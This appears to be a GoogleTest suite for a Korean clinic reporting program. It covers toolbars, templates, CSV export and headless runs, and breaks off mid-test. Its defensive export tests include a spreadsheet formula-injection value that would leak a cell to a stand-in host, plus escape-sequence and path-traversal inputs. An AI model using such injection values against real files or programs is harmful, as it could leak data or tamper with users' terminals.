// The report framework without windows: toolbar set-up per report, view switching, the
// header sort and its order file, templates, CSV export and headless runs.

#include "app/commandline.h"
#include "core/session.h"
#include "framework/accesslog.h"
#include "framework/catalogue.h"
#include "framework/gridactions.h"
#include "framework/querytoolbar.h"
#include "framework/reportdocument.h"
#include "framework/reportunit.h"
#include "framework/runner.h"
#include "testsupport.h"
#include "units/registry.h"

#include "core/atomicfile.h"
#include "core/platform.h"

#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <cerrno>
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>

using namespace framework;
using namespace app;

namespace {

// Every test here sees the registered report units.
struct UnitsEnvironment : ::testing::Environment {
    void SetUp() override { units::registerAll(); }
};
[[maybe_unused]] const auto* const registered = ::testing::AddGlobalTestEnvironment(new UnitsEnvironment);

struct Toolbar : ::testing::Test {
    core::Session s;
    QueryState q;
    QueryToolbar bar{s, q};
    // The report and view of every print-settings load, in order.
    std::vector<std::pair<int, int>> psetLoads;
    void SetUp() override {
        s.setAppPath(testClinic());
        s.LoadSetupMatrix();
        bar.fillQueryControls(QDate(2026, 1, 1));
    }
    std::unique_ptr<ReportDocument> open(int id) {
        std::unique_ptr<ReportDocument> doc(createReportDocument(s, id));
        doc->setPrintSettingsSource([this](ReportDocument& d) { psetLoads.emplace_back(d.reportId(), d.view()); });
        return doc;
    }
};

} // namespace

TEST_F(Toolbar, ListsAndPresetsAtStartUp) {
    EXPECT_EQ(q.comboY.items.size(), 21);
    EXPECT_EQ(q.comboY.text(), u"2026년"_qs); // a 1 January start shows this year
    EXPECT_EQ(q.comboY.items.first(), u"2016년"_qs);
    EXPECT_EQ(q.comboM.text(), u"01월"_qs);
    EXPECT_EQ(q.combo[0].items.value(1), u"00.일반외래"_qs);
    EXPECT_EQ(q.combo[3].items, (QStringList{QString(), u"01.내과"_qs, u"02.소아과"_qs, u"03.산부인과"_qs}));
    for (const ComboState& c : q.combo)
        EXPECT_EQ(c.index, 0);
}

TEST_F(Toolbar, ControlsOfAReportStandWhereTheyShould) {
    auto doc = open(11);
    bar.SetQueryControl(u"챠트"_qs, doc.get());
    EXPECT_EQ(bar.ReportId(), 11);
    EXPECT_EQ(q.at(QueryControl::DateS).left, 2580);
    EXPECT_EQ(q.at(QueryControl::DateE).left, 4125);
    EXPECT_EQ(q.at(QueryControl::Mask).left, 5670);
    EXPECT_EQ(q.at(QueryControl::Combo0).left, 7455);
    EXPECT_FALSE(q.at(QueryControl::MaskAge).visible);
    EXPECT_EQ(q.sel[0].items, (QStringList{QString(), u"기초검사"_qs}));
    EXPECT_EQ(q.sel[0].index, 1);
    EXPECT_EQ(q.at(QueryControl::Sel2).left, 5670);
    bar.SetQueryControl(QString(), nullptr);
    EXPECT_EQ(bar.ReportId(), 0);
    for (const ControlPlace& p : q.place)
        EXPECT_FALSE(p.visible);
}

TEST_F(Toolbar, ClaimReportsPresetTheFirstDepartmentOthersKeepChoices) {
    q.combo[3].index = 2;
    q.combo[4].index = 3;
    auto d41 = open(41), d12 = open(12), d53 = open(53);
    bar.SetQueryControl(u"진료비수입"_qs, d41.get());
    bar.SetQueryControl(u"검사결과"_qs, d12.get());
    EXPECT_EQ(q.combo[3].index, 2);
    EXPECT_EQ(q.combo[4].index, 3);
    q.combo[3].index = 0;
    bar.SetQueryControl(u"조합별분포"_qs, d53.get());
    EXPECT_EQ(q.combo[3].index, 1);
}

TEST_F(Toolbar, ViewsFallBackToTheFirstOnActivation) {
    auto d22 = open(22);
    bar.SetQueryControl(u"수가사용"_qs, d22.get());
    bar.selectOption(0, 1, d22.get());
    EXPECT_EQ(d22->view(), 1); // the document knows which of its views is shown
    EXPECT_EQ(d22->title(), u"수가별 수가사용 현황"_qs);
    EXPECT_EQ(d22->firstVisibleGrid(), 1);
    bar.SetQueryControl(u"수가사용"_qs, d22.get());
    EXPECT_EQ(d22->title(), u"일자별 수가사용 현황"_qs);
    EXPECT_EQ(d22->firstVisibleGrid(), 0);
    EXPECT_EQ(d22->view(), 0);

    auto d42 = open(42);
    bar.SetQueryControl(u"년월간진료비수입"_qs, d42.get());
    q.comboY.index = 9;
    q.comboM.index = 3;
    bar.selectOption(0, 2, d42.get());
    EXPECT_EQ(d42->title(), u"2025년 03월 진료비수입 현황 [보험]"_qs);
    EXPECT_EQ(d42->firstVisibleGrid(), 2);
    bar.SetQueryControl(u"년월간진료비수입"_qs, d42.get());
    EXPECT_EQ(d42->title(), u"2025년 03월 진료비수입 현황 [합계]"_qs);
    EXPECT_EQ(d42->firstVisibleGrid(), 0);
    // Each choice of report or view loads the settings of what the document shows now.
    ASSERT_GE(psetLoads.size(), 2u);
    EXPECT_EQ(psetLoads.back(), std::make_pair(42, 0));
    bar.selectOption(0, 2, d42.get());
    EXPECT_EQ(psetLoads.back(), std::make_pair(42, 2));
    // A document of another report than the toolbar shows (a window that is going) is left alone.
    const size_t before = psetLoads.size();
    bar.QComboSel_Click(0, d22.get());
    bar.SetQueryControl(QString(), d42.get());
    EXPECT_EQ(psetLoads.size(), before);
}

TEST(Templates, EveryReportAndViewLoads) {
    core::Session s;
    s.setAppPath(testClinic());
    for (const ReportUnit* unit : registeredUnits()) {
        std::unique_ptr<ReportDocument> d(createReportDocument(s, unit->id));
        EXPECT_TRUE(d->setupProblems().isEmpty()) << unit->id << d->setupProblems().join(u'\n');
        EXPECT_GT(d->grid(0).MaxCols(), 0) << unit->id;
        for (const auto& [g, name] : unit->viewTemplates)
            EXPECT_GT(d->grid(g).MaxCols(), 0) << unit->id << " " << g;
    }
    std::unique_ptr<ReportDocument> d11(createReportDocument(s, 11)), d12(createReportDocument(s, 12));
    EXPECT_EQ(d11->grid(0).Text(0, 1), u"챠트번호"_qs);
    EXPECT_EQ(d12->grid(0).Text(0, 1), u"챠트번호"_qs);
    EXPECT_EQ(d11->title(), u"챠트 출력"_qs);
    std::unique_ptr<ReportDocument> d26(createReportDocument(s, 26));
    EXPECT_EQ(d26->title(), u"사용수가변환"_qs);
    EXPECT_EQ(d26->grid(0).MaxRows(), 500);
    std::unique_ptr<ReportDocument> d41(createReportDocument(s, 41));
    EXPECT_EQ(d41->title(), u"진료비수입 현황"_qs);
    EXPECT_TRUE(d41->grid(0).ColHidden(14));
    EXPECT_TRUE(d41->grid(1).ColHidden(13));
    EXPECT_TRUE(revealHiddenColumns(*d41, 0));
    EXPECT_FALSE(d41->grid(0).ColHidden(14));
    EXPECT_TRUE(d41->grid(1).ColHidden(13));
}

// A report is its unit and its line in the list: once registered, it is found by its caption and
// in its group, its window starts titled, it runs through the runner, and the option of its dialog
// is taken on the command line (by this report alone) and explained in the help.
TEST(Units, AReportIsItsUnitAndItsLineInTheList) {
    ReportUnit u;
    u.id = 57;
    u.caption = u"시험청구"_qs;
    u.group = 5;
    u.run = [](RunContext& ctx) {
        grid::Grid& g = ctx.doc.grid(0);
        g.SetMaxCols(1);
        g.SetMaxRows(1);
        g.SetText(1, 1, ctx.headlessInputs ? ctx.headlessInputs->value(u"test-kind"_qs).toString() : QString());
    };
    u.dialogOptions = {{u"--test-kind"_qs, u"N"_qs, u"시험청구: 시험 구분"_qs}};
    registerUnit(u);
    struct Restore {
        ~Restore() { units::registerAll(); }
    } restore;

    const ReportUnit* found = unitByCaption(u"시험청구"_qs);
    ASSERT_NE(found, nullptr);
    EXPECT_EQ(found->id, 57);
    EXPECT_EQ(unitsOfGroup(5).back(), found);
    EXPECT_EQ(iconOf(*found), u"group5"_qs);
    EXPECT_EQ(initialTitle(57), u"시험청구 현황"_qs);

    core::Session s;
    s.setAppPath(testClinic());
    s.LoadSetupMatrix();
    RunFeedback quiet;
    StandaloneRun run(s, 57, QDate(2026, 3, 31), quiet);
    EXPECT_EQ(run.document().caption(), u"시험청구"_qs);
    const DialogInputs inputs{{u"test-kind"_qs, u"3"_qs}};
    ASSERT_TRUE(run.run(&inputs).ran());
    EXPECT_EQ(run.document().grid(0).Text(1, 1), u"3"_qs);

    const QStringList line = {u"marvane-stats"_qs, u"--run"_qs, u"57"_qs, u"--test-kind"_qs, u"3"_qs,
                              u"--export"_qs,      u"t.csv"_qs};
    EXPECT_EQ(parseCommandLine(line).error, QString());
    QStringList other = line;
    other[2] = u"41"_qs;
    EXPECT_TRUE(parseCommandLine(other).error.contains(u"--test-kind"_qs)) << parseCommandLine(other).error;
    const QString help = helpText();
    EXPECT_TRUE(help.contains(u"57 시험청구"_qs)) << help;
    EXPECT_TRUE(help.contains(u"--test-kind N"_qs) && help.contains(u"시험청구: 시험 구분"_qs)) << help;
}

// The program's help is made from the units: it names every report and every option of its
// dialog with the option's help.
TEST(Units, TheHelpNamesEveryReportAndItsOptions) {
    const ProcessResult r = runProgram(QStringLiteral(STATS_BINARY), {u"--help"_qs});
    ASSERT_EQ(r.code, 0) << r.err;
    for (const ReportUnit* u : registeredUnits()) {
        EXPECT_TRUE(r.out.contains(QString::number(u->id) + u' ' + u->caption)) << u->id;
        for (const DialogOption& o : u->dialogOptions) {
            EXPECT_TRUE(r.out.contains(o.name + (o.takes().isEmpty() ? QString() : u' ' + o.takes()))) << o.name;
            EXPECT_TRUE(r.out.contains(o.help.section(u'\n', 0, 0))) << o.name;
        }
    }
}

// Every report is declared whole: each option list names itself and every entry, each dialog
// option has a dialog to stand for, and every declared dialog has a window. A unit that misses
// one is named (the full program refuses to start with it).
TEST(Units, EveryUnitIsDeclaredWhole) {
    units::registerAll();
    EXPECT_EQ(unitProblems(true), QStringList());

    struct Restore {
        ~Restore() { units::registerAll(); }
    } restore;
    struct NoWindowDialog : ConditionDialog {};
    ReportUnit u;
    u.id = 58;
    u.caption = u"시험목록"_qs;
    u.group = 5;
    u.run = [](RunContext&) {};
    u.toolbar.lists = {{{u"가"_qs, u"나"_qs}, 0, u"보기"_qs, {}, {u"가만"_qs}}};
    u.dialogOptions = {{u"--test-kind"_qs, u"N"_qs, u"시험목록: 구분"_qs}};
    registerUnit(u);
    QStringList problems = unitProblems(true);
    ASSERT_EQ(problems.size(), 2) << problems.join(u'\n').toStdString();
    EXPECT_TRUE(problems[0].contains(u"항목 2개에 설명이 1개"_qs)) << problems[0].toStdString();
    EXPECT_TRUE(problems[1].contains(u"조건 창이 없습니다"_qs)) << problems[1].toStdString();

    u.toolbar.lists[0].tips << u"나만"_qs;
    u.dialog = dialogType<NoWindowDialog>();
    registerUnit(u);
    problems = unitProblems(true);
    ASSERT_EQ(problems.size(), 1) << problems.join(u'\n').toStdString();
    EXPECT_TRUE(problems[0].startsWith(u"보고서 58 시험목록"_qs)) << problems[0].toStdString();
    EXPECT_EQ(unitProblems(false), QStringList()); // a run without windows shows no dialog
}

TEST(HeaderSort, AlternatesAndRemembersTheOrder) {
    QTemporaryDir dir;
    QDir(dir.path()).mkpath(u"ini"_qs);
    core::Session s;
    s.setAppPath(dir.path());
    grid::Grid g;
    g.SetMaxCols(2);
    for (int v : {2, 3, 1}) {
        g.AppendRow();
        g.SetValue(g.MaxRows(), 1, v);
    }
    EXPECT_EQ(sortByHeader(s, g, 1), 2); // no file: the first sort is descending
    EXPECT_EQ(g.Value(1, 1), 3);
    EXPECT_EQ(sortByHeader(s, g, 1), 1);
    EXPECT_EQ(g.Value(1, 1), 1);
    QFile f(dir.filePath(u"ini/rsorder.ini"_qs));
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    EXPECT_EQ(f.readAll().trimmed(), QByteArray("1"));
    f.close();
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("7\r\n"); // an order the grid does not know counts as ascending last
    f.close();
    EXPECT_EQ(sortByHeader(s, g, 1), 2);
}

// Where no order can be written (an ini folder the user may only read; here a folder stands
// where the file would be, which stops root too), right clicks still alternate.
TEST(HeaderSort, AlternatesWhereTheOrderCannotBeWritten) {
    QTemporaryDir dir;
    QDir(dir.path()).mkpath(u"ini/rsorder.ini"_qs);
    core::Session s;
    s.setAppPath(dir.path());
    grid::Grid g;
    g.SetMaxCols(1);
    for (int v : {2, 3, 1}) {
        g.AppendRow();
        g.SetValue(g.MaxRows(), 1, v);
    }
    EXPECT_EQ(sortByHeader(s, g, 1), 2);
    EXPECT_EQ(sortByHeader(s, g, 1), 1);
    EXPECT_EQ(g.Value(1, 1), 1);
    EXPECT_EQ(sortByHeader(s, g, 1), 2);
    EXPECT_EQ(g.Value(1, 1), 3);
}

TEST(Export, CsvShowsWhatTheGridShows) {
    grid::Grid g;
    g.LoadFromText(u"grid cols=4\ncol 1 header=\"일자\" format=mask:&&&&-&&-&&\ncol 2 header=\"금액\" format=#,##0\n"
                   "col 3 header=\"비급여\" hidden=1\ncol 4 header=\"메모\"\nend\n"_qs,
                   u"t"_qs);
    g.SetMaxRows(2);
    g.SetText(1, 1, u"20260315"_qs);
    g.SetValue(1, 2, 1234567);
    g.SetValue(1, 3, 99);
    g.SetText(1, 4, u"쉼표, \"따옴표\""_qs);
    g.SetText(2, 0, u"계"_qs);
    g.SetFormula(grid::Block::cell(2, 2), u"sum(#1:#1)"_qs);
    QTemporaryDir dir;
    const QString path = dir.filePath(u"out.csv"_qs);
    ASSERT_EQ(exportCsv(g, path), QString());
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray all = f.readAll();
    EXPECT_TRUE(all.startsWith("\xEF\xBB\xBF"));
    const QStringList lines = QString::fromUtf8(all.mid(3)).split(u"\r\n"_qs);
    EXPECT_EQ(lines[0], u"번호,일자,금액,메모"_qs); // every column named, the row numbers' too
    EXPECT_EQ(lines[1], u"1,2026-03-15,\"1,234,567\",\"쉼표, \"\"따옴표\"\"\""_qs);
    EXPECT_EQ(lines[2], u"계,,\"1,234,567\","_qs);
    EXPECT_FALSE(exportCsv(g, u"/nonexistent/dir/out.csv"_qs).isEmpty());
    // Read back: the same fields, quotes and commas inside a field kept.
    const QList<QStringList> rows = parseCsv(QString::fromUtf8(all));
    ASSERT_EQ(rows.size(), 3);
    EXPECT_EQ(rows[1], (QStringList{u"1"_qs, u"2026-03-15"_qs, u"1,234,567"_qs, u"쉼표, \"따옴표\""_qs}));
    EXPECT_EQ(parseCsv(u"a,\"b\nc\"\nd,"_qs), (QList<QStringList>{{u"a"_qs, u"b\nc"_qs}, {u"d"_qs, QString()}}));
}

// A text cell that a spreadsheet would run as a formula is written so that it shows as text;
// numbers, negative ones too, stay numbers.
TEST(Export, CsvTextsThatLookLikeFormulasStayTexts) {
    grid::Grid g;
    g.LoadFromText(u"grid cols=2\ncol 1 header=\"메모\"\ncol 2 header=\"-\" format=#,##0\nend\n"_qs, u"t"_qs);
    struct Case {
        const char* text; // column 1, a text cell
        const char* csv;  // its field
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"클릭\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"클릭\"\")\""},
        {"+82-10-1234", "'+82-10-1234"},
        {"-", "-"},          // a dash alone ("none") runs nothing
        {"-1234", "'-1234"}, // a telephone number kept as text
        {"@SUM(A1)", "'@SUM(A1)"},
        {"=1,2", "\"'=1,2\""},
        {"a=b", "a=b"},
        {"김-철수", "김-철수"},
    };
    const int n = int(std::size(cases));
    g.SetMaxRows(n + 2);
    for (int r = 1; r <= n; ++r)
        g.SetText(r, 1, QString::fromUtf8(cases[r - 1].text));
    g.SetValue(1, 2, -5);
    g.SetValue(2, 2, -1234567);
    g.SetFormula(grid::Block::cell(3, 2), u"0-7"_qs);
    g.SetText(n + 1, 0, u"-합계"_qs);
    g.SetText(n + 2, 0, u"=1+1"_qs);
    QTemporaryDir dir;
    const QString path = dir.filePath(u"out.csv"_qs);
    ASSERT_EQ(exportCsv(g, path), QString());
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QString all = QString::fromUtf8(f.readAll().mid(3));
    const QStringList lines = all.split(u"\r\n"_qs);
    EXPECT_EQ(lines[0], u"번호,메모,-"_qs); // headers are texts too
    for (int r = 1; r <= n; ++r) {
        const QString field = QString::fromUtf8(cases[r - 1].csv);
        EXPECT_TRUE(lines[r].startsWith(QString::number(r) + u',' + field + u',')) << lines[r];
    }
    EXPECT_TRUE(lines[1].endsWith(u",-5"_qs)) << lines[1];
    EXPECT_TRUE(lines[2].endsWith(u",\"-1,234,567\""_qs)) << lines[2];
    EXPECT_TRUE(lines[3].endsWith(u",-7"_qs)) << lines[3]; // a formula's value is a number
    EXPECT_EQ(lines[n + 1], u"'-합계,,"_qs);
    EXPECT_EQ(lines[n + 2], u"'=1+1,,"_qs);
    // Read back, each text is the apostrophe and the text as it was.
    const QList<QStringList> rows = parseCsv(all);
    EXPECT_EQ(rows[1][1], u"'"_qs + QString::fromUtf8(cases[0].text));
    EXPECT_EQ(rows[6][1], u"'=1,2"_qs);
}

namespace {
ProcessResult stats(const QStringList& args) {
    return runProgram(QStringLiteral(STATS_BINARY), args);
}
} // namespace

TEST(Headless, ReportsProblemsAndExitsNonZero) {
    QTemporaryDir dir;
    const QString out = dir.filePath(u"r.csv"_qs);
    const QString app = testClinic();
    struct Case {
        QStringList args;
        const char* says;
    } cases[] = {
        {{u"--app-dir"_qs, app, u"--run"_qs, u"99"_qs, u"--export"_qs, out}, "99"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs, u"--export"_qs, out, u"--from"_qs, u"2026-13-01"_qs},
         "2026-13-01"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs, u"--export"_qs, out, u"--department"_qs, u"99.없는과"_qs},
         "99.없는과"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs, u"--export"_qs, out, u"--insurance"_qs, u"40"_qs}, "40"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs, u"--export"_qs, out, u"--bogus"_qs}, "--bogus"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs}, "--export"},
        {{u"--app-dir"_qs, dir.path(), u"--run"_qs, u"11"_qs, u"--export"_qs, out}, "setup.mdb"},
        // Requests that cannot give a result.
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--view"_qs, u"5"_qs}, "0~1"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"22"_qs, u"--export"_qs, out}, "--fee-items"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--fee-items"_qs, u"AA154"_qs},
         "--fee-items"},
        // A value that looks like a placeholder stays as typed in the message.
        {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs, u"--export"_qs, out, u"--insurance"_qs, u"%1%2"_qs}, "'%1%2'"},
        // Every value is checked on every run, whatever is exported: dates as YYYY-MM-DD, numbers
        // in digits alone, texts as long as the toolbar's fields.
        {{u"--app-dir"_qs, app, u"--run"_qs, u"13"_qs, u"--export"_qs, out, u"--dm-paper"_qs, u"9"_qs}, "--dm-paper"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"13"_qs, u"--export"_qs, out, u"--dm-paper"_qs, u"라벨"_qs},
         "--dm-paper"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"13"_qs, u"--export"_qs, out, u"--dm-mode"_qs, u"+1"_qs}, "--dm-mode"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--from"_qs, u"-2026-03-01"_qs},
         "'-2026-03-01'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--from"_qs, u"+2026-03-01"_qs},
         "'+2026-03-01'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--to"_qs, u"2026-3-1"_qs}, "'2026-3-1'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"42"_qs, u"--export"_qs, out, u"--month"_qs, u"+3"_qs}, "'+3'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--insurance"_qs, u" 1"_qs}, "' 1'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--option0"_qs, u"+1"_qs}, "'+1'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"+41"_qs, u"--export"_qs, out}, "'+41'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--view"_qs, u"+0"_qs}, "'+0'"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--chart-no"_qs, u"123456789012345"_qs},
         "14자"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--chart-no"_qs, u"1\x1b[2J"_qs},
         "1\\x1b[2J"}, // shown escaped
        {{u"--app-dir"_qs, app, u"--run"_qs, u"51"_qs, u"--export"_qs, out, u"--month"_qs, u"03"_qs,
          u"--claim-files"_qs, u"ASK2603.mdb"_qs},
         "--claim-files"},
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, u""_qs}, "--export"},
        // Options that would be passed over without a word.
        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--out"_qs, dir.path()}, "--out"},
        {{u"--app-dir"_qs, app, u"--view"_qs, u"1"_qs}, "--view"},
        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--year"_qs, u"../x"_qs}, "--year"},
        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--month"_qs, u"13"_qs}, "--month"},
        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--from"_qs, u"2026-03-01"_qs}, "--from"},
        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--view"_qs, u"1"_qs}, "--view"},
    };
    for (const Case& c : cases) {
        const ProcessResult r = stats(c.args);
        EXPECT_NE(r.code, 0) << c.args.join(u' ');
        EXPECT_TRUE(r.err.contains(QString::fromUtf8(c.says))) << r.err;
        EXPECT_FALSE(r.err.contains(QChar(0x1b))) << r.err;
    }
    EXPECT_FALSE(QFileInfo::exists(out));
    EXPECT_EQ(stats({u"--help"_qs}).code, 0);
}

// Every program in /usr/bin says its name and the project's version and ends well; its help
// (from which its manual page is made) goes to standard output and names --version too.
TEST(Headless, EveryProgramSaysItsVersion) {
    const struct {
        const char *path, *name;
    } programs[] = {{STATS_BINARY, "marvane-stats"},
                    {WINDOW_BINARY, "marvane-stats-window"},
                    {DEMO_BINARY, "marvane-demo"},
                    {CONVERT_BINARY, "marvane-convert"}};
    const QString version = QStringLiteral(PROJECT_VERSION);
    ASSERT_FALSE(version.isEmpty());
    for (const auto& p : programs) {
        const QString program = QString::fromUtf8(p.path), name = QString::fromUtf8(p.name);
        const ProcessResult r = runProgram(program, {u"--version"_qs});
        EXPECT_EQ(r.code, 0) << p.name << ": " << r.err;
        EXPECT_EQ(r.out, QStringLiteral("%1 (Marvane 통계) %2\n").arg(name, version)) << p.name;
        const ProcessResult help = runProgram(program, {u"--help"_qs});
        EXPECT_EQ(help.code, 0) << p.name << ": " << help.err;
        EXPECT_TRUE(help.out.contains(u"--version"_qs) && help.out.contains(u"\n예:\n"_qs)) << p.name;
    }
}

// A demo clinic is written whole into a folder of its own: one written over an earlier demo clinic
// keeps nothing of it, and a folder holding other files is refused, untouched.
TEST(DemoProgram, WritesIntoAFreshFolderOrOverAnEarlierDemoOnly) {
    auto writeTextFile = [](const QString& path, const char* text) {
        QDir().mkpath(QFileInfo(path).absolutePath());
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(text);
    };
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    // An earlier demo clinic (its mark) with what the new one does not write: a month's claim, a
    // folder.
    const QString clinic = dir.filePath(u"clinic"_qs);
    writeTextFile(clinic + u"/.marvane-demo"_qs, "marvane-demo");
    const QString stale = clinic + u"/drive_c/Clinic/Data/CLAIM/ask9912.mdb"_qs;
    writeTextFile(stale, "stale");
    QDir(clinic).mkpath(u"old/sub"_qs);
    // A demo clinic takes a minute to write under the sanitizers.
    const ProcessResult made = runProgram(QStringLiteral(DEMO_BINARY), {u"--out"_qs, clinic}, 600000);
    ASSERT_EQ(made.code, 0) << made.err;
    EXPECT_FALSE(QFileInfo::exists(stale));
    EXPECT_FALSE(QFileInfo::exists(clinic + u"/old"_qs));
    EXPECT_TRUE(QFileInfo::exists(clinic + u"/setup.mdb"_qs));
    // A folder that is not a demo clinic: refused, in Korean, nothing written or removed.
    const QString own = dir.filePath(u"own"_qs);
    writeTextFile(own + u"/환자메모.txt"_qs, "keep");
    const ProcessResult refused = runProgram(QStringLiteral(DEMO_BINARY), {u"--out"_qs, own});
    EXPECT_EQ(refused.code, 2);
    EXPECT_TRUE(refused.err.contains(u"데모 의원이 아닙니다"_qs)) << refused.err;
    EXPECT_EQ(QDir(own).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
              QStringList{u"환자메모.txt"_qs});
}

// marvane-stats does CSV runs with Qt's core library alone and hands everything else to the
// full program beside it.
TEST(Headless, TheLauncherWritesTablesAloneAndHandsTheRestOn) {
    const ProcessResult needed = runProgram(u"readelf"_qs, {u"-d"_qs, QStringLiteral(STATS_BINARY)});
    ASSERT_EQ(needed.code, 0) << needed.err;
    EXPECT_TRUE(needed.out.contains(u"libQt6Core"_qs)) << needed.out;
    for (const char* lib : {"libQt6Gui", "libQt6Widgets", "libQt6Charts", "libQt6PrintSupport", "libxlsxwriter"})
        EXPECT_FALSE(needed.out.contains(QString::fromUtf8(lib))) << lib;
    // Without the full program beside it, a printout cannot be written: a clear message, no file.
    QTemporaryDir dir;
    const QString alone = dir.filePath(u"marvane-stats"_qs);
    ASSERT_TRUE(QFile::copy(QStringLiteral(STATS_BINARY), alone));
    const QString pdf = dir.filePath(u"r.pdf"_qs);
    const ProcessResult r = runProgram(alone, {u"--app-dir"_qs, testClinic(), u"--run"_qs, u"41"_qs, u"--export"_qs,
                                               pdf, u"--from"_qs, u"2026-03-01"_qs, u"--to"_qs, u"2026-03-05"_qs});
    EXPECT_EQ(r.code, 1);
    EXPECT_TRUE(r.err.contains(u"marvane-stats-window"_qs) && r.err.contains(u"시작할 수 없습니다"_qs)) << r.err;
    EXPECT_FALSE(QFileInfo::exists(pdf));
}

TEST(Headless, TheClinicFolderIsGivenOrRemembered) {
    QTemporaryDir config;
    auto run = [&](const QStringList& args) {
        QProcess p;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(u"XDG_CONFIG_HOME"_qs, config.path()); // the user's settings, empty
        p.setProcessEnvironment(env);
        p.start(QStringLiteral(STATS_BINARY), args);
        p.waitForFinished(60000);
        return std::pair{p.exitCode(), QString::fromUtf8(p.readAllStandardError())};
    };
    QTemporaryDir out;
    const QStringList args{u"--run"_qs, u"41"_qs, u"--export"_qs, out.filePath(u"x.csv"_qs)};
    const auto [code, err] = run(args);
    EXPECT_EQ(code, 2);
    EXPECT_TRUE(err.contains(u"--app-dir"_qs)) << err;
    // Remembered from the window's question: the run needs no --app-dir.
    QDir(config.path()).mkpath(u"Marvane"_qs);
    QFile f(config.filePath(u"Marvane/marvane-stats.conf"_qs));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("[General]\nclinicFolder=" + QFile::encodeName(testClinic()) + "\n");
    f.close();
    const auto [again, message] = run(args);
    EXPECT_EQ(again, 0) << message;
}

// A computer without a Korean font still prints: the run says so once, in Korean, and goes on
// with Qt's default font (a font with no family crashed printing before). The fonts the run sees
// are those of a font configuration of the test's own: the Latin ones alone, or none at all.
TEST(Headless, WithoutAKoreanFontPrintsAndSaysSoOnce) {
    QTemporaryDir dir;
    const QString latin = QFileInfo::exists(u"/usr/share/fonts/truetype/dejavu"_qs)
                              ? u"<dir>/usr/share/fonts/truetype/dejavu</dir>"_qs
                              : QString();
    struct Case {
        const char* name;
        QString fonts; // the configuration's font folders
    };
    const std::vector<Case> cases = {{"latin", latin}, {"none", QString()}};
    const QString warning = u"한글 글꼴이 설치되어 있지 않아"_qs;
    for (const Case& c : cases) {
        const QString conf = dir.filePath(QString::fromUtf8(c.name) + u".conf"_qs);
        QFile f(conf);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(("<?xml version=\"1.0\"?>\n<fontconfig>" + c.fonts + u"<cachedir>"_qs + dir.filePath(u"cache"_qs) +
                 u"</cachedir></fontconfig>\n"_qs)
                    .toUtf8());
        f.close();
        const QString pdf = dir.filePath(QString::fromUtf8(c.name) + u".pdf"_qs);
        QProcess p;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.insert(u"FONTCONFIG_FILE"_qs, conf);
        p.setProcessEnvironment(env);
        p.start(QStringLiteral(STATS_BINARY), {u"--app-dir"_qs, testClinic(), u"--run"_qs, u"41"_qs, u"--from"_qs,
                                               u"2026-03-01"_qs, u"--to"_qs, u"2026-03-31"_qs, u"--export"_qs, pdf});
        ASSERT_TRUE(p.waitForFinished(60000));
        const QString err = QString::fromUtf8(p.readAllStandardError());
        EXPECT_EQ(p.exitStatus(), QProcess::NormalExit) << c.name;
        EXPECT_EQ(p.exitCode(), 0) << c.name << err;
        EXPECT_EQ(err.count(warning), 1) << c.name << err;
        EXPECT_TRUE(QFileInfo(pdf).size() > 0) << c.name;
    }
    // With the Korean fonts in place nothing is said about them.
    const QString pdf = dir.filePath(u"korean.pdf"_qs);
    const ProcessResult r = stats({u"--app-dir"_qs, testClinic(), u"--run"_qs, u"41"_qs, u"--from"_qs, u"2026-03-01"_qs,
                                   u"--to"_qs, u"2026-03-31"_qs, u"--export"_qs, pdf});
